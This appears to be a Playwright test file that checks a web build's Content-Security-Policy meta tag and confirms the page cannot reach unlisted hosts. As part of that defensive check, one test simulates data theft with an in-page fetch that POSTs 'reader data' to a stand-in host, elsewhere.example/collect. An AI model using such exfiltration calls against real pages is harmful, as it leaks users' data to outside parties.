// The policy the built page carries itself, in a <meta>, for hosts that send no header (native
// shells, static hosting): it names only the hosts this build talks to.

import { AUTH_EMULATOR_HOST } from '../scripts/demo-env.mjs';
import { expect, test } from './fixtures';
import { watchPageProblems } from './security-kit';

function metaPolicy(html: string): string | undefined {
  return /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/i.exec(html)?.[1]?.replace(/&quot;/g, '"');
}

function directive(policy: string, name: string): string[] | undefined {
  const found = policy
    .split(';')
    .map((part) => part.trim().split(/\s+/))
    .find(([directiveName]) => directiveName === name);
  return found?.slice(1);
}

test('the built page carries the policy before its first script, naming only this build’s hosts', async ({
  request,
}) => {
  const html = await (await request.get('/')).text();
  const policy = metaPolicy(html);
  expect(policy).toBeDefined();
  const at = html.indexOf('http-equiv="Content-Security-Policy"');
  expect(at).toBeGreaterThan(html.indexOf('<meta charset'));
  expect(at).toBeLessThan(html.indexOf('<script'));
  // The demo build talks to its own origin (site, weather and Vimeo stand-ins) and the Auth emulator.
  expect(directive(policy ?? '', 'connect-src')?.sort()).toEqual(["'self'", `http://${AUTH_EMULATOR_HOST}`]);
  expect(directive(policy ?? '', 'object-src')).toEqual(["'none'"]);
  expect(directive(policy ?? '', 'frame-ancestors')).toBeUndefined();
});

test('the page cannot reach a host the build does not name', async ({ page, context }) => {
  let reached = 0;
  await context.route('https://elsewhere.example/**', (route) => {
    reached += 1;
    return route.fulfill({ json: { stolen: true } });
  });
  const problems = await watchPageProblems(page);
  await page.goto('/');
  await expect(page.getByRole('heading', { name: 'Latest News' })).toBeVisible();

  const outcome = await page.evaluate(() =>
    fetch('https://elsewhere.example/collect', { method: 'POST', body: 'reader data' }).then(
      () => 'sent',
      () => 'refused',
    ),
  );
  expect(outcome).toBe('refused');
  expect(reached).toBe(0);
  await expect.poll(() => problems.violations.some((text) => text.includes('connect-src'))).toBe(true);
});
